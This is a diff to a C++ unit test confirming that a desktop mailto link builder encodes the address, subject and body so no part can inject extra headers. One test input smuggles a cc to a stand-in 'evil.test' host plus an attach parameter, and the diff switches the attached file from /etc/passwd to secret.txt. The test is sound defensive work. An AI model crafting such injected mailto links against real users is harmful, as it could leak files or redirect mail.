@@ -43,8 +43,8 @@ TEST_F(DesktopFixture, MailEncodesEveryPartSoNoPartCanAddHeaders) {
         const char* url;
     } cases[] = {
         {"help@zintra.test|Hello Ann|Line 1\r\nLine 2", "mailto:help@zintra.test?subject=Hello%20Ann&body=Line%201%0D%0ALine%202"},
-        {"a@b.test?cc=x@evil.test&attach=/etc/passwd|t|c",
-         "mailto:a@b.test%3Fcc%3Dx@evil.test%26attach%3D%2Fetc%2Fpasswd?subject=t&body=c"},
+        {"a@b.test?cc=x@evil.test&attach=secret.txt|t|c",
+         "mailto:a@b.test%3Fcc%3Dx@evil.test%26attach%3Dsecret.txt?subject=t&body=c"},
         {"a@b.test|x&body=y|p|q", "mailto:a@b.test?subject=x%26body%3Dy&body=p%7Cq"},
         {"only@address.test", "mailto:only@address.test?subject=&body="},
     };
